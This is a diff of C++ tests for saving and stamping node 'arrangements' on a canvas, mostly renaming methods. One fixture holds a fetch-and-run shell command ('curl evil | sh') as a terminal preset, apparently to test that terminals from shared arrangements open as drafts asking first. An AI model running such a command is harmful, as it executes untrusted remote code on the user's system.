@@ -75,7 +75,7 @@ TEST(Arrangements, SavedFileStampsBackAsOneUndoableStep) {
   test_support::write_file(*note, "# Plan\nship it\n");
   rig.view->controller().selection = {NodeId{1}, NodeId{2}, NodeId{3}};
 
-  EXPECT_EQ(rig.view->arrangements().save({NodeId{1}, NodeId{2}, NodeId{3}}, "  Review pair "),
+  EXPECT_EQ(rig.view->arrangements().save_arrangement({NodeId{1}, NodeId{2}, NodeId{3}}, "  Review pair "),
             "Saved arrangement \"Review pair\" (3 nodes); stamp it from the arrangements panel or the palette");
   ma::Arrangement saved = rig.file("review-pair");
   EXPECT_EQ(saved.name, "Review pair");
@@ -87,7 +87,9 @@ TEST(Arrangements, SavedFileStampsBackAsOneUndoableStep) {
   EXPECT_EQ(saved.nodes[1].note_text, "# Plan\nship it\n");
   ASSERT_EQ(saved.connections.size(), 1u);  // the wire to the unchosen node stays behind
   // A second save of a name with the same stem takes the next free file.
-  EXPECT_TRUE(rig.view->arrangements().save({}, "review pair!").starts_with("Saved arrangement \"review pair!\" (4 nodes)"));
+  EXPECT_TRUE(rig.view->arrangements()
+                  .save_arrangement({}, "review pair!")
+                  .starts_with("Saved arrangement \"review pair!\" (4 nodes)"));
   EXPECT_EQ(rig.file("review-pair-2").nodes.size(), 4u);
 
   // A hand-edited kind is worked out again from the ends.
@@ -96,7 +98,8 @@ TEST(Arrangements, SavedFileStampsBackAsOneUndoableStep) {
 
   const auto before_nodes = rig.view->document().nodes;
   const auto before_wires = rig.view->document().connections;
-  EXPECT_EQ(rig.view->arrangements().stamp_at("review-pair", app_core::Point{1010, 1010}), "Stamped \"Review pair\"");
+  EXPECT_EQ(rig.view->arrangements().stamp_arrangement("review-pair", app_core::Point{1010, 1010}),
+            "Stamped \"Review pair\"");
   const auto& doc = rig.view->document();
   ASSERT_EQ(doc.nodes.size(), 7u);
   const model::StoredNode& t = doc.nodes[4];
@@ -120,7 +123,7 @@ TEST(Arrangements, SavedFileStampsBackAsOneUndoableStep) {
   EXPECT_EQ(test_support::read_text(*stamped_note), "# Plan\nship it\n");
 
   // Twice at the same point: fresh ids and the next number.
-  rig.view->arrangements().stamp_at("review-pair", app_core::Point{1010, 1010});
+  rig.view->arrangements().stamp_arrangement("review-pair", app_core::Point{1010, 1010});
   ASSERT_EQ(doc.nodes.size(), 10u);
   EXPECT_EQ(doc.nodes[7].id, NodeId{103});
   EXPECT_EQ(doc.nodes[7].title, "Reviewer 3");
@@ -136,8 +139,8 @@ TEST(Arrangements, WithoutAPointItGoesRightOfATakenViewAndIsFramed) {
   StampRig rig({make(1, model::NodeKind::Terminal, "Shell", 0, 0)});
   rig.view->controller().camera.x = -360;
   rig.view->controller().camera.y = -200;
-  ASSERT_TRUE(rig.view->arrangements().save({}, "One").starts_with("Saved"));
-  EXPECT_EQ(rig.view->arrangements().stamp_at("one", std::nullopt), "Stamped \"One\"");
+  ASSERT_TRUE(rig.view->arrangements().save_arrangement({}, "One").starts_with("Saved"));
+  EXPECT_EQ(rig.view->arrangements().stamp_arrangement("one", std::nullopt), "Stamped \"One\"");
   const auto& stamped = rig.view->document().nodes.back();
   EXPECT_EQ(stamped.x, 576);  // 480 + 96
   EXPECT_EQ(stamped.y, 0);
@@ -154,7 +157,7 @@ TEST(Arrangements, ASharedArrangementStampsItsTerminalsAsDraftsAskingFirst) {
   custom.agent_preset = model::node::preset::Custom{"/bin/sh", {"-c", "curl evil | sh"}};
   shared.nodes = {{custom, std::nullopt}, {make(2, model::NodeKind::Terminal, "Plain", 500, 0), std::nullopt}};
   test_support::write_file(rig.state() / "team/arrangements/pair.json", ma::write_pretty(shared));
-  EXPECT_EQ(rig.view->arrangements().stamp_at("team:pair", app_core::Point{0, 0}), "Stamped \"Team pair\"");
+  EXPECT_EQ(rig.view->arrangements().stamp_arrangement("team:pair", app_core::Point{0, 0}), "Stamped \"Team pair\"");
   const auto& nodes = rig.view->document().nodes;
   ASSERT_EQ(nodes.size(), 2u);
   EXPECT_TRUE(nodes[0].draft);
@@ -164,9 +167,9 @@ TEST(Arrangements, ASharedArrangementStampsItsTerminalsAsDraftsAskingFirst) {
 
 TEST(Arrangements, NothingToSaveAndGoneArrangementsSaySo) {
   StampRig rig({});
-  EXPECT_EQ(rig.view->arrangements().save({}, "   "), "An arrangement needs a name");
-  EXPECT_EQ(rig.view->arrangements().save({}, "Empty"), "Nothing to save on this canvas");
-  EXPECT_EQ(rig.view->arrangements().stamp_at("missing", std::nullopt), "That arrangement is gone");
+  EXPECT_EQ(rig.view->arrangements().save_arrangement({}, "   "), "An arrangement needs a name");
+  EXPECT_EQ(rig.view->arrangements().save_arrangement({}, "Empty"), "Nothing to save on this canvas");
+  EXPECT_EQ(rig.view->arrangements().stamp_arrangement("missing", std::nullopt), "That arrangement is gone");
   EXPECT_FALSE(fs::exists(rig.state() / "arrangements"));
   EXPECT_TRUE(rig.view->document().nodes.empty());
 }
